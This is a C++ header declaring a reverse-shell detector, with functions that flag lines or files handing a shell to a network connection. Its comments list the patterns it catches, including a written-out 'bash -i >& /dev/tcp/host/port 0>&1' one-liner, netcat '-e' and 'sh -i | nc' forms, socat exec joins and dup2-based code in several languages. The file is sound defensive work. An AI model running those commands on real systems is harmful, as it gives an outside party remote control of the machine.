#pragma once

#include <QByteArrayView>

#include <optional>

// Whether a line hands a shell to a network connection: bash's /dev/tcp or
// /dev/udp redirected with a shell (`bash -i >& /dev/tcp/host/port 0>&1`),
// netcat or ncat told to run a program for the peer (-e, -c, --exec,
// --sh-exec, --lua-exec) or fed by an interactive shell (`sh -i | nc host
// port`), socat joining a connection to exec: or system:. A listener's shell
// (bind shell) counts too, and a shell at either end of a pipe with any
// network endpoint (nc, telnet, openssl s_client, websocat; through a fifo
// back to the other end), and code that opens a socket and runs a program
// on the same line (fsockopen then proc_open, socket then dup2).
namespace ReverseShell {

struct Found
{
    // Every host it reaches is this machine (localhost, 127.x, ::1): the
    // shell is not handed out of it. A listener, or a host that cannot be
    // told, is not.
    bool loopbackOnly = false;
};

std::optional<Found> inLine(QByteArrayView line);

// A file of code that opens a socket (or listens on one), joins a descriptor
// to a program (dup2 onto the standard streams, Perl's open(STDIN, ">&S"),
// Ruby's [:in, :out, :err] => s, PHP's proc_open, node's s.pipe(sh.stdin))
// and runs one, over as many lines as it likes: where the join stands.
struct FoundAt
{
    qsizetype offset = 0;
    Found found;
};
std::optional<FoundAt> inFile(QByteArrayView text);

} // namespace ReverseShell
